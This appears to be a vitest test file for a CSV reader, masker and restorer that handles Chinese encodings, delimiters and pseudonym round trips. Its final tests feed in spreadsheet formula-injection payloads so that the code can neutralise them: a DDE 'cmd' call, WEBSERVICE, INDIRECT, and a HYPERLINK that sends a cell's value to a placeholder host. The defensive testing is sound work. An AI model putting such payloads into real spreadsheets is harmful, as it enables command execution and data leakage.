/*
 * Runs small CSV texts through reading, masking and restoring, and compares the results with what
 * is written out here. Text or bytes go through `open` into a table, whose cells are checked by
 * reference and value. The round trips write a masked copy to a temporary folder, open that copy
 * as a new table and restore it, so reader and writer have to agree on the place of each field.
 * One test calls the row parser directly, because there it can choose where the chunks end.
 */
import { readFile } from 'node:fs/promises';
import { join } from 'node:path';
import { Readable } from 'node:stream';
import iconv from 'iconv-lite';
import { expect, test } from 'vitest';
import { sha256 } from '#main/base/sha256.ts';
import { markOn } from '#tests/helpers/documents/xlsx-fixtures.ts';
import { temporaryFolder } from '#tests/helpers/temporary-folder.ts';
import { writeRestoredTable, writeTableOutput } from '../output/write-output.ts';
import { isMemoryLimit } from '../table-limits.ts';
import { openTablePackage } from '../table-package.ts';
import { parseCsvRows } from './csv-parser.ts';

const open = (text: string | Buffer) => openTablePackage('a.csv', Buffer.from(text));

// An empty line is a row with one empty cell, but a break at the very end starts no further row:
// in the second text A2 is empty and there is no A4. In `a;b,"c"` semicolon and comma each divide
// the line once. Read strictly with the semicolon, the second field would be `b,"c"` with a stray
// quote, so the comma wins.
test.each([
  ['a,b,', 'A1=a B1=b C1='],
  ['a\r\n\r\nb\r', 'A1=a A2= A3=b'],
  ['sep=;\na,b;"c""\n;d"\n', 'A1=a,b B1=c"\n;d'],
  ['\ufeff', 'A1='],
  ['a\tb\nc\td;e\nf\tg', 'A1=a B1=b A2=c B2=d;e A3=f B3=g'],
  ['a;b,"c"', 'A1=a;b B1=c'],
  ['5" 钢管,"张三" 先生\r\n"2025-01-05"\t,"1,5"', 'A1=5" 钢管 B1=张三 先生 A2=2025-01-05\t B2=1,5'],
  ['2025\t,a\n2026\t,b', 'A1=2025\t B1=a A2=2026\t B2=b'],
  ['2025\t,a\t\r\n2026\t,b\t\r\n', 'A1=2025\t B1=a\t A2=2026\t B2=b\t'],
  ['a\vb,c\r\n\x1a', 'A1=a\vb B1=c'],
])('reads %j', async (text, cells) => {
  const { book } = await open(text);
  expect(book.sheets[0].cells.map(({ ref, text }) => `${ref}=${text}`).join(' ')).toBe(cells);
});

test.each(['utf8', 'utf16be', 'gb18030', 'big5hkscs'] as const)(
  'finds the same fields wherever chunks end, in %s',
  async (encoding) => {
    // Four rows: a quoted field with a doubled quote and a line break inside, two empty fields,
    // one empty quoted field closed by a lone CR, and a last row that ends in a delimiter without
    // a break.
    const bytes = iconv.encode('张,"三""\r\n𠮷"\r\n,\r\n""\rx,', encoding);
    const fail = (fault: string): never => {
      throw new Error(fault);
    };
    // The parser yields one list of rows per chunk, so the lists are flattened; otherwise the
    // grouping would differ even where the rows are the same.
    const rowsOf = async (chunks: Buffer[]) =>
      (
        await Readable.from(
          parseCsvRows(Readable.from(chunks), { encoding, delimiter: ',', start: 0, fail }),
        ).toArray()
      ).flat();
    const whole = await rowsOf([bytes]);
    expect(whole).toHaveLength(4);
    // With one byte per chunk, characters, doubled quotes and CR LF pairs are all cut apart. The
    // comparison includes start and end, so the byte places must not shift either.
    expect(await rowsOf([...bytes].map((byte) => Buffer.of(byte)))).toEqual(whole);
  },
);

test.each([
  ['', '文件为空'],
  ['"a\nb",c\na,"b', '引号未闭合，请检查文件格式后重新导入（第 3 行）'],
  ['a,\0', '非文本内容'],
  ['a,b;c\nd,e;f', '存在歧义'],
  [Buffer.of(0xef, 0xbb, 0xbf, 0xd5, 0xc5), '编码无效'],
  [Buffer.from([0xd5, 0xc5, 0x0a, 0x61, 0xff, 0xff, 0x0a]), /无法可靠识别.*第 2 行/],
  [Buffer.concat([Buffer.from('张三丰\n李四\n王'), Buffer.of(0xff, 0x0a)]), /无法可靠识别.*第 3 行/],
])('refuses %j', async (text, message) => {
  await expect(open(text)).rejects.toThrow(message);
});

test('tells the encodings of Hong Kong and the mainland apart, by a few words', async () => {
  // In Big5 the three characters of 王中仁 all have the lead byte A4, so they count as letters only;
  // at 0 to 0 the letters decide for Big5. In the last text 王建国 gives 3 for GB18030 against 2 for
  // Big5, so the Greek, Russian and Japanese letters don't matter.
  for (const [encoding, text] of [
    ['big5hkscs', '姓名,電話\n張三,5123 4567'],
    ['big5hkscs', 'Name\n王中仁'],
    ['gb18030', '姓名,电话\n张三,13800000000'],
    ['gb18030', '喆,镕'],
    ['gb18030', '王建国,Иван,Στέλιος,やまだ'],
  ] as const) {
    const { book } = await open(iconv.encode(text, encoding));
    expect(book.sheets[0].cells.map(({ text: value }) => value)).toEqual(text.split(/[,\n]/));
  }
});

test('leaves a file with too many cells to the streamed road', async () => {
  // 201 rows of 1000 empty fields are 201,000 cells. The rejection is turned into a value, so that
  // its kind can be checked.
  expect(isMemoryLimit(await open(`${','.repeat(999)}\n`.repeat(201)).catch((error) => error))).toBe(true);
});

test.each([
  ['utf8', '\ufeff'],
  ['gb18030', ''],
  ['utf16le', '\ufeff'],
  ['utf16be', '\ufeff'],
  ['utf16le', ''],
  ['utf16be', ''],
])('changes only the masked fields, and restores them, in %s after %j', async (encoding, mark) => {
  // Mixes quoted and plain fields, CR LF and LF, and leaves out the last line break, so that any
  // tidying by the writer would show. 007 must keep its zeros.
  const textWith = (name: string, number: string) => `sep=;\r\n"姓名";号码\r\n"${name}";${number}\n李四;007`;
  const source = iconv.encode(mark + textWith('张三', '0012'), encoding);
  const table = await open(source);
  const entities = [
    markOn(table.book, 'A2', '张三', '【姓名1】'),
    markOn(table.book, 'B2', '0012', '【号;1】'),
  ];
  const folder = await temporaryFolder();
  const written = async (asUtf8: boolean) => {
    await writeTableOutput(table, join(folder, `${asUtf8}`), entities, 'csv', false, asUtf8);
    return readFile(join(folder, `${asUtf8}`));
  };
  const masked = await written(false);
  // The pseudonym for the number contains the delimiter, so its field gets quotes that the source
  // didn't have.
  expect(masked).toEqual(iconv.encode(mark + textWith('【姓名1】', '"【号;1】"'), encoding));
  // Written as UTF-8, the copy has a mark even where the source had none.
  expect((await written(true)).toString()).toBe(`\ufeff${textWith('【姓名1】', '"【号;1】"')}`);
  // A target that exists already is an error and isn't overwritten.
  await expect(written(true)).rejects.toMatchObject({ code: 'EEXIST' });
  const { buffer } = await (await open(masked)).restore({ '【姓名1】': '张三', '【号;1】': '0012' });
  // The quotes added for the pseudonym stay after restoring, so this differs from the source by
  // just that pair.
  expect(buffer).toEqual(iconv.encode(mark + textWith('张三', '"0012"'), encoding));
});

test('a file whose lines end twice keeps each value in its field, masked and restored', async () => {
  // The first CR has no LF behind it and ends the row; the CR LF that follows ends an empty one.
  // So 张三 is in A3, not A2.
  const textWith = (name: string) => `姓名,号码\r\r\n${name},1\r\r\n李四,2\r\r\n`;
  const table = await open(textWith('张三'));
  const target = join(await temporaryFolder(), 'masked');
  // As spreadsheet programs show it, with an empty row below each.
  await writeTableOutput(table, target, [markOn(table.book, 'A3', '张三', '【甲】')], 'csv', false);
  const masked = await readFile(target);
  expect(masked.toString()).toBe(textWith('【甲】'));
  const { buffer } = await (await open(masked)).restore({ '【甲】': '张三' });
  expect(buffer.toString()).toBe(textWith('张三'));
});

test('a number that is kept as text keeps its form, masked and restored', async () => {
  // Three forms: a formula around a quoted number, the same inside a quoted field with its quotes
  // doubled, and a leading apostrophe. Just the first is masked; the other two must pass through
  // as they are.
  const textWith = (phone: string) => `张三,="${phone}"\n李四,"=""1"""\n王五,'2`;
  const table = await open(textWith('86712345'));
  const target = join(await temporaryFolder(), 'masked');
  await writeTableOutput(table, target, [markOn(table.book, 'B1', '86712345', '【甲】')], 'csv', false);
  const masked = await readFile(target);
  expect(masked.toString()).toBe(textWith('【甲】'));
  const { buffer } = await (await open(masked)).restore({ '【甲】': '86712345' });
  expect(buffer.toString()).toBe(textWith('86712345'));
});

test('restores each cell from its own queue, and from the mapping where the queue no longer fits', async () => {
  const { buffer, ...counts } = await (await open('甲1甲1,甲1甲12,*')).restore(
    { 甲1: '全称', 甲12: '长', '*': '星' },
    { cellQueues: { 'csv:A1': { 甲1: ['一', '二'] }, 'csv:B1': { 甲1: ['三', '四'] } } },
  );
  // A1 has 甲1 twice and two queued values, taken in order. In B1 the longer 甲12 wins at the second
  // place, which leaves one 甲1 for two queued values, so the mapping is used there. The lone `*`
  // isn't replaced, hence 4 replacements and not 5.
  expect(buffer.toString()).toBe('一二,全称长,*');
  expect(counts).toEqual({
    replacements: 4,
    cellQueuedReplacements: 2,
    restoreFallbacks: [
      {
        reason: 'excel-cell-count-mismatch',
        token: '甲1',
        cellKey: 'csv:B1',
        documentCount: 1,
        mappingCount: 2,
      },
    ],
  });
});

test('the apostrophe before a pseudonym that looks like a formula goes with it, one of the source stays', async () => {
  const folder = await temporaryFolder();
  const [masked, restored] = ['masked.csv', 'restored.csv'].map((name) => join(folder, name));
  const source = `王建国,'李小明,+86 13812345678,'+86 13987654321`;
  const table = await open(source);
  const marks = [
    ...[markOn(table.book, 'A1', '王建国', '=甲'), markOn(table.book, 'B1', '李小明', '=乙')],
    ...[markOn(table.book, 'C1', '12345678', '【丙】'), markOn(table.book, 'D1', '87654321', '【丁】')],
  ];
  await writeTableOutput(table, masked, marks, 'csv', true);
  const copy = await readFile(masked, 'utf8');
  expect(copy).toBe(`'=甲,'=乙,'+86 138【丙】,'+86 139【丁】`);
  const mappings = Object.fromEntries(marks.map(({ replacement, text }) => [replacement, text]));
  // The place in the source cell tells whose apostrophe it is: the masked digits of C1 stand at 7
  // in the source and at 8 in the copy, so one was added; those of D1 stand at 8 in both.
  const csvStarts = Object.fromEntries(marks.map(({ replacement, start }) => [replacement, [start]]));
  // Somebody has moved the cells.
  const returned = await open(copy.split(',').reverse().join(','));
  await writeRestoredTable(returned, restored, mappings, { csvStarts });
  expect(await readFile(restored, 'utf8')).toBe(source.split(',').reverse().join(','));
});

test('formulas that can load or send something come back only in the very file that left', async () => {
  const folder = await temporaryFolder();
  const cells = [
    '张三',
    '=1+1',
    '=HYPERLINK("https://a.example/?n="&A1,"张三")',
    '=IMAGE("https://a.example/b")',
  ];
  // Each field is quoted and its inner quotes are doubled, so commas and quotes within the
  // formulas stay content.
  const source = cells.map((text) => `"${text.replaceAll('"', '""')}"`).join(',');
  const table = await open(source);
  const marks = [
    markOn(table.book, 'A1', '张三', '【甲】'),
    markOn(table.book, 'B1', '=1+1', '【乙】'),
    markOn(table.book, 'C1', '张三', '【甲】'),
  ];
  await writeTableOutput(table, join(folder, 'masked'), marks, 'csv', true);
  const copy = await readFile(join(folder, 'masked'), 'utf8');
  expect(copy).toContain(`"'=HYPERLINK(`);
  const restored = async (name: string, returned: string) => {
    const options = { csvStarts: { '【甲】': [0, 36] }, sourceHashes: [sha256(source)] };
    const mappings = { '【甲】': '张三', '【乙】': '=1+1' };
    const { removed } = await writeRestoredTable(await open(returned), join(folder, name), mappings, options);
    return { removed, text: await readFile(join(folder, name), 'utf8') };
  };
  // This copy restores to exactly the text whose hash was given, so its formulas come back without
  // the apostrophes.
  expect(await restored('same', copy)).toEqual({ text: source });
  // One changed letter in the last address is enough: the result no longer has the known hash, and
  // the formulas keep their apostrophes, `=1+1` from the mapping too.
  expect(await restored('edited', copy.replace('a.example/b', 'b.example/b'))).toEqual({
    text: source.replace('a.example/b', 'b.example/b').replaceAll('"=', `"'=`),
    removed: [expect.stringContaining('公式')],
  });
});

test('a value that is put in never makes a formula of its field', async () => {
  const mappings = { 甲: '=1+1', 乙: '-2+cmd|x', 丙: '+86 138-1234-5678', 丁: '007' };
  // Of the values put in, 甲 and 乙 would start a formula and get an apostrophe; the phone number
  // with its plus sign and the text behind `- ` don't. `=A1` was in the document already and
  // stays.
  const { buffer } = await (await open('甲,"乙",丙,丁,- 丁,=A1')).restore(mappings);
  expect(buffer.toString()).toBe(`'=1+1,"'-2+cmd|x",+86 138-1234-5678,007,- 007,=A1`);
  // Even with nothing to replace, formulas that reach outside the table are turned into text,
  // while a plain reference stays.
  const foreign = await open(`=cmd|'/k calc'!A0,"=WEBSERVICE(""http://a.example"")",=A1`);
  expect((await foreign.restore({})).buffer.toString()).toBe(
    `'=cmd|'/k calc'!A0,"'=WEBSERVICE(""http://a.example"")",=A1`,
  );
  const link = '=HYPERLINK(""http://a.example/?n=丁"",""核对"")';
  const telling = await open(`丁,"${link}",=INDIRECT(A1)`);
  expect((await telling.restore(mappings)).buffer.toString()).toBe(
    `007,"'${link.replace('丁', '007')}",'=INDIRECT(A1)`,
  );
});
